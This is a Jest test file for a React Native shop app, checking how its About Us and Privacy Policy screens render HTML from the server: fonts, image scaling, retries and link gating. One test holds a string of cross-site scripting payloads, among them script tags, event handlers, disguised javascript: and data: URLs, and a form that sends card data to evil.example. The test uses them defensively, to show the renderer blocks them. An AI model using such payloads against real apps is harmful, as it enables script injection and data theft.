import AsyncStorage from '@react-native-async-storage/async-storage';
import { fireEvent, screen, waitFor } from '@testing-library/react-native';
import { Dimensions, Image, StyleSheet } from 'react-native';

import { RemoteUrls } from '../../app/RemoteUrls';
import { installFetchFake, type FetchFake } from '../../test/fetchFake';
import { renderScreen } from '../../test/renderScreen';

/**
 * `as const` keeps the route names as literal types instead of plain strings, so they can still be
 * told apart as routes when passed to `renderScreen`.
 */
const PAGES = [
  { route: 'AboutInfo', url: RemoteUrls.ABOUT_US, title: 'About Us' },
  { route: 'PrivacyPolicy', url: RemoteUrls.PRIVACY_POLICY, title: 'Privacy Policy' },
] as const;

/**
 * One web link, one script link and one picture without a size of its own, so that its measured
 * size decides the layout.
 */
const CONTENT =
  '<h2>Korvane</h2><p>Fresh food <a href="https://korvane.example/help">help pages</a>.</p>' +
  '<p><a href="javascript:alert(1)">sneaky</a></p>' +
  '<p><img src="https://korvane.example/wide.png" alt="Storefront" /></p>';

/**
 * A function, so the width is read when it is needed and not once when the module loads.
 */
const windowWidth = () => Dimensions.get('window').width;

const page = (data: unknown) => ({ json: { status: 1, data } });

let fetchFake: FetchFake;
beforeEach(async () => {
  fetchFake = installFetchFake();
  await AsyncStorage.multiSet([
    ['@User:UserId', '42'],
    ['@User:OutletId', '9'],
  ]);
  // A picture twice as wide as the window shows whether it is scaled down.
  jest.spyOn(Image, 'getSize').mockImplementation((_uri, success) => {
    // In a window 750 wide, for example, the picture would measure 1500 by 300, a ratio of 5.
    success?.(windowWidth() * 2, 300);
    // The size is handed over through the callback; the cast only satisfies the declared return
    // type.
    return undefined as never;
  });
});

// Puts the real `Image.getSize` back, so the spy does not reach beyond its own test.
afterEach(() => jest.restoreAllMocks());

describe.each(PAGES)('$route', ({ route, url, title }) => {
  test('shows the server HTML under the header, in the theme font', async () => {
    fetchFake.reply(url, page(CONTENT));
    renderScreen(route, { params: { userId: '42', onGoBack: () => undefined } });

    // The run of text before the link is an element of its own, so it is found without the link's
    // words.
    const text = await screen.findByText('Fresh food ');
    expect(screen.getByText(title)).toBeTruthy();
    expect(StyleSheet.flatten(text.props.style).fontFamily).toBe('Ubuntu');
    // No fields of its own: the body is the client's appended fields alone.
    expect(fetchFake.requestsTo(url)[0].body).toBe('&lang_id=4&user_id=42&outlet_id=9');
  });

  test('a picture wider than the window is scaled down to fit it', async () => {
    fetchFake.reply(url, page(CONTENT));
    renderScreen(route);

    const picture = await screen.findByTestId('html-image');
    const { width, aspectRatio } = StyleSheet.flatten(picture.props.style);
    // The two bounds together rule out a picture left at full size and one shrunk to almost
    // nothing, while allowing for margins: in a window 750 wide, anything above 375 and up to 750
    // passes.
    expect(width).toBeLessThanOrEqual(windowWidth());
    expect(width).toBeGreaterThan(windowWidth() / 2);
    // Scaled, not cropped: the proportions stay.
    expect(aspectRatio).toBeCloseTo((windowWidth() * 2) / 300);
    // The `alt` text becomes the label that screen readers announce.
    expect(picture.props.accessibilityLabel).toBe('Storefront');
  });

  // Both replies have status 1, so they count as loaded: absent data is treated like an empty page
  // and must not bring up the failure view.
  test.each([
    ['empty', page('')],
    ['missing', { json: { status: 1 } }],
  ])('content that is %s leaves an empty white page', async (_, reply) => {
    fetchFake.reply(url, reply);
    renderScreen(route);

    await screen.findByTestId('html-page');
    expect(screen.getByText(title)).toBeTruthy();
    expect(screen.queryByText('Hang tight')).toBeNull();
  });

  test('a failure shows the hang-tight view; Retry loads again until it succeeds', async () => {
    fetchFake.reply(
      url,
      { networkError: 'Network request failed' },
      { json: { status: 0, message: 'Page not found' } },
      page(CONTENT),
    );
    const view = renderScreen(route);

    expect(await screen.findByText('Hang tight')).toBeTruthy();
    expect(screen.getByText('Please retry to refresh ')).toBeTruthy();
    // Only the client's message: the page adds none of its own.
    expect(view.messageBar()?.text).toBe('No connection');
    expect(screen.getByText(title)).toBeTruthy();

    fireEvent.press(screen.getByRole('button', { name: 'Retry' }));
    expect(screen.getByTestId('loading-view')).toBeTruthy();
    await waitFor(() => expect(view.messageBar()?.text).toBe('Page not found'));
    expect(await screen.findByText('Hang tight')).toBeTruthy();

    fireEvent.press(screen.getByRole('button', { name: 'Retry' }));
    expect(await screen.findByText('Fresh food ')).toBeTruthy();
    expect(screen.queryByText('Hang tight')).toBeNull();
    expect(fetchFake.requestsTo(url)).toHaveLength(3);
  });
});

describe('links', () => {
  test('on the privacy page a link opens through the guarded opener', async () => {
    fetchFake.reply(RemoteUrls.PRIVACY_POLICY, page(CONTENT));
    const view = renderScreen('PrivacyPolicy');

    fireEvent.press(await screen.findByText('help pages'));
    await waitFor(() =>
      expect(view.services.urlOpener.opened).toEqual(['https://korvane.example/help']),
    );

    // An address the gate refuses never reaches the system.
    fireEvent.press(screen.getByText('sneaky'));
    // Opening a link is asynchronous, so a check made straight after the press could pass too
    // early. The zero timeout lets the pending promise callbacks run first.
    await new Promise((resolve) => setTimeout(resolve, 0));
    // Only the web link got as far as the question to the system, so the script link was turned
    // down before `canOpenURL`.
    expect(view.services.urlOpener.callsOf('canOpenURL')).toEqual([
      ['https://korvane.example/help'],
    ]);
    expect(view.services.urlOpener.opened).toEqual(['https://korvane.example/help']);
  });

  test('on the privacy page an address the system cannot open is ignored', async () => {
    fetchFake.reply(RemoteUrls.PRIVACY_POLICY, page(CONTENT));
    const view = renderScreen('PrivacyPolicy');
    view.services.urlOpener.canOpen = false;

    fireEvent.press(await screen.findByText('help pages'));

    // Waits for the question to the system first, because the list of opened addresses would be
    // empty before it anyway.
    await waitFor(() => expect(view.services.urlOpener.callsOf('canOpenURL')).toHaveLength(1));
    expect(view.services.urlOpener.opened).toEqual([]);
    expect(view.messageBar()).toBeNull();
  });

  test('on the about page the same link does nothing', async () => {
    fetchFake.reply(RemoteUrls.ABOUT_US, page(CONTENT));
    const view = renderScreen('AboutInfo');

    fireEvent.press(await screen.findByText('help pages'));
    await new Promise((resolve) => setTimeout(resolve, 0));

    // Stricter than an empty `opened` list: on this page not even `canOpenURL` may be called.
    expect(view.services.urlOpener.calls).toEqual([]);
  });
});

// What a compromised or careless page could hold; on both pages none of it may run, load, open or
// show its code.
const HOSTILE =
  '<p>Visible text</p>' +
  '<script>globalThis.pwned = "script"</script>' +
  '<style>p { display: none }</style>' +
  '<p onclick="globalThis.pwned = \'onclick\'" onmouseover="x()">Pressable paragraph</p>' +
  '<img src="https://korvane.example/x.png" width="10" height="10" onerror="globalThis.pwned = \'onerror\'" onload="y()" />' +
  '<img src="javascript:alert(1)" width="10" height="10" alt="js picture" />' +
  '<img src="data:image/svg+xml,<svg onload=alert(1)>" width="10" height="10" alt="data picture" />' +
  '<iframe src="https://evil.example/">frame fallback</iframe>' +
  '<frameset><frame src="https://evil.example/frame"></frameset>' +
  '<object data="https://evil.example/x.swf">object fallback</object><embed src="https://evil.example/e">' +
  '<form action="https://evil.example/steal"><label>Card</label><input name="card" value="typed"/>' +
  '<button type="submit">Send card</button><select><option>opt</option></select><textarea>area</textarea></form>' +
  '<svg onload="alert(1)"><text>svg text</text></svg>' +
  '<p><a href="javascript:globalThis.pwned=\'link\'">js link</a> ' +
  '<a href="  JaVa&#x09;ScRiPt:alert(1)">spaced js link</a> ' +
  '<a href="data:text/html,<script>alert(1)</script>">data link</a> ' +
  '<a href="file:///etc/passwd">file link</a> ' +
  '<a href="intent://evil#Intent;end">intent link</a></p>';

describe.each(PAGES)('hostile content on $route', ({ route, url }) => {
  test('nothing in it runs, loads, opens or shows its code', async () => {
    fetchFake.reply(url, page(HOSTILE));
    const view = renderScreen(route);

    await screen.findByText('Visible text');
    // The whole tree is serialised, props included, so an address or handler kept in a prop is
    // found as well as drawn text.
    const tree = JSON.stringify(screen.toJSON());
    // Matching is by substring, and some entries are short: a visible text added to `HOSTILE` with
    // "opt" or "area" inside a longer word would fail the test. "alert" also occurs in link
    // addresses, so those may not show up in the tree either.
    for (const hidden of [
      'globalThis.pwned',
      'display: none',
      'frame fallback',
      'object fallback',
      'Send card',
      'typed',
      'area',
      'opt',
      'svg text',
      'evil.example',
      'alert',
      'onclick',
      'onerror',
    ]) {
      expect(tree).not.toContain(hidden);
    }
    // Only the picture from the web is drawn; the script and data sources are not.
    expect(screen.getAllByTestId('html-image')).toHaveLength(1);
    expect(screen.queryByLabelText('js picture')).toBeNull();
    expect(screen.queryByLabelText('data picture')).toBeNull();
    // The paragraph's handler attributes gave it nothing to press.
    expect(screen.getByText('Pressable paragraph').props.onPress).toBeUndefined();

    // The link texts are still drawn, so each one can be pressed. The spaced one has leading
    // blanks, mixed case and an encoded tab within its scheme, all of which a browser ignores when
    // it reads the address as a script.
    for (const link of ['js link', 'spaced js link', 'data link', 'file link', 'intent link']) {
      fireEvent.press(screen.getByText(link));
    }
    await new Promise((resolve) => setTimeout(resolve, 0));
    // The URL gate refuses every one before the system is even asked.
    expect(view.services.urlOpener.calls).toEqual([]);
    // The script, the click and error handlers and the first link would each set this global, so
    // undefined means that none of them ran.
    expect((globalThis as { pwned?: unknown }).pwned).toBeUndefined();
  });
});

describe('layout of the page content', () => {
  test('white space, entities, lists and line breaks come out as a browser shows them', async () => {
    // The source mixes a line break with several blanks, two kinds of entity, a numbered list that
    // starts at 3, a bulleted list and a forced line break.
    fetchFake.reply(
      RemoteUrls.ABOUT_US,
      page(
        '<p>  Fresh\n   fruit &amp; <b>bread</b>&nbsp;daily  </p>' +
          '<ol start="3"><li>Go online</li><li>Accept</li></ol>' +
          '<ul><li>Bikes</li></ul><p>line one<br/>line two</p>',
      ),
    );
    renderScreen('AboutInfo');

    const paragraph = await screen.findByText(/^Fresh fruit & /);
    // The paragraph is split where its style changes. The line break and blanks after "Fresh"
    // shrink to one blank and those at both ends vanish, but the non-breaking space before "daily"
    // is kept as a character.
    expect(
      paragraph.props.children.map((part: { props: { children: string } }) => part.props.children),
    ).toEqual(['Fresh fruit & ', 'bread', '\u00A0daily']);
    expect(StyleSheet.flatten(screen.getByText('bread').props.style).fontWeight).toBe('bold');
    // Numbering follows the `start` attribute: the first item is 3 and the second 4.
    expect(screen.getByText('3.')).toBeTruthy();
    expect(screen.getByText('4.')).toBeTruthy();
    expect(screen.getByText('Bikes')).toBeTruthy();
    // The `<br/>` becomes a part of its own holding a newline, which is why the pattern allows
    // white space between the two lines.
    expect(
      screen
        .getByText(/line one\s+line two/)
        .props.children.map((p: { props: { children: string } }) => p.props.children),
    ).toEqual(['line one', '\n', 'line two']);
  });

  test('the page may choose the theme font or a generic one, never an unknown font', async () => {
    fetchFake.reply(
      RemoteUrls.ABOUT_US,
      page(
        '<p style="font-family: serif">Serif text</p>' +
          '<p style="color: red; font-family: \'Comic Sans\'">Unknown font</p>',
      ),
    );
    renderScreen('AboutInfo');

    const serif = await screen.findByText('Serif text');
    // "serif" is a generic family name, so the page's choice stands. "Comic Sans" in the other
    // paragraph is not one the page may choose, so that text falls back to the theme font.
    expect(StyleSheet.flatten(serif.props.style).fontFamily).toBe('serif');
    expect(StyleSheet.flatten(screen.getByText('Unknown font').props.style).fontFamily).toBe(
      'Ubuntu',
    );
  });
});
